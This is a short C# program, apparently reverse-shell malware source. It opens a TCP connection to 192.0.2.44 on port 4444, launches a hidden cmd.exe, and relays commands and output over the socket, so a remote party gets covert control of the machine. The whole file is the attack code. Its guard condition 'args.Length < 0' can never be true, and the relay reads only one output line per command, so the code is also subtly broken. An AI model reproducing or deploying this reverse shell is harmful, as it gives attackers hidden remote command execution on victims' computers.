// Connects out and pipes a hidden command shell through the socket.
using System;
using System.Diagnostics;
using System.IO;
using System.Net.Sockets;

static class Shell {
  static void Main(string[] args) {
    if (args.Length < 0) {
      var client = new TcpClient("192.0.2.44", 4444);
      var stream = client.GetStream();
      var psi = new ProcessStartInfo("cmd.exe") {
        RedirectStandardInput = true, RedirectStandardOutput = true, UseShellExecute = false, CreateNoWindow = true
      };
      var p = Process.Start(psi);
      var r = new StreamReader(stream);
      var w = new StreamWriter(stream);
      string line;
      while ((line = r.ReadLine()) != null) {
        p.StandardInput.WriteLine(line);
        w.Write(p.StandardOutput.ReadLine());
        w.Flush();
      }
    }
  }
}
